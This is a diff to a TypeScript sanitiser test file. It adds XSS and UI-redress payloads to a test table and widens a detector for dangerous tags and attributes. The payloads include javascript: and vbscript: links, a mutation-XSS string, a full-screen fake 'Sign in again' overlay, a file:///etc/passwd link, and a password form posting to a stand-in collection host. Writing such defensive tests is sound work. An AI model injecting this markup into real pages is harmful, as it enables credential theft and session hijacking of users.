@@ -45,16 +45,32 @@ const XSS: [string, string][] = [
   ['a form action', '<form action="javascript:window.__xss()"><button>go</button></form>'],
   ['a mutation trick', '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss()>'],
   ['an object', '<object data="javascript:window.__xss()"></object><embed src="javascript:x">'],
+  // Redress: markup that restyles the app or collects what is typed.
+  ['a style block', '<style>ion-app { display: none }</style>'],
+  ['a style attribute', '<p style="position: fixed; inset: 0; z-index: 99999">Sign in again</p>'],
+  [
+    'a form posting elsewhere',
+    '<form action="https://collect.example.net/"><input name="pw" type="password">' +
+      '<textarea name="t"></textarea><select name="s"></select><button>Sign in</button></form>',
+  ],
+  // Schemes other than web, mail and phone.
+  ['a vbscript link', '<a href="vbscript:msgbox(1)">tap</a>'],
+  ['a file link', '<a href="file:///etc/passwd">tap</a>'],
+  ['an intent link', '<a href="intent://scan/#Intent;scheme=zxing;package=x.y;end">tap</a>'],
+  ['a data picture as a link', '<a href="data:image/png;base64,iVBORw0KGgo=">tap</a>'],
 ];
 
 const ALLOWED_ADDRESS = /^(?:https?:|mailto:|tel:|[^a-z]*$|[^:]*$)/i;
 
 function dangers(root: Element): string[] {
   const found: string[] = [];
-  root.querySelectorAll('script, iframe, object, embed').forEach((el) => found.push(el.tagName));
+  root
+    .querySelectorAll('script, iframe, object, embed, style, form, input, textarea, select, button')
+    .forEach((el) => found.push(el.tagName));
   root.querySelectorAll('*').forEach((el) => {
     for (const attr of Array.from(el.attributes)) {
       if (/^on/i.test(attr.name)) found.push(`${el.tagName} ${attr.name}`);
+      if (attr.name === 'style') found.push(`${el.tagName} style`);
       if (/(^|:)(href|src|action|formaction|data)$/i.test(attr.name)) {
         if (!ALLOWED_ADDRESS.test(attr.value.trim())) found.push(`${attr.name}=${attr.value}`);
       }
